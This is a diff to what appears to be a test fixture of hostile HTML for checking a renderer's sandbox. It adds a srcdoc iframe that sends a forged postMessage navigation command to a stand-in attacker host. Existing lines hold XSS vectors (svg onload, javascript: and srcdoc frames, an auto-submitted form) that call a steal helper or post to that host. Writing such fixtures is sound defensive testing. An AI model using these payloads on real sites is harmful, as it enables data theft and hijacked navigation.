@@ -29,6 +29,8 @@ export const HOSTILE_HTML =
   `<svg onload="${steal('svg')}"></svg>` +
   `<iframe title="a" src="javascript:${steal('javascript-frame')}"></iframe>` +
   `<iframe title="b" srcdoc="<script>${steal('srcdoc-frame')}</script>"></iframe>` +
+  // a frame inside the page poses as the page: the app takes messages from the page's own frame only
+  `<iframe title="c" srcdoc="<script>top.postMessage({vusk:'navigate',url:'${EVIL}/forged'},'*');</script>"></iframe>` +
   `<form id="hf" action="${EVIL}/form" method="post"><input name="t" value="x"></form>` +
   `<script>try{document.getElementById('hf').submit();}catch(e){}</script>` +
   '</body></html>';
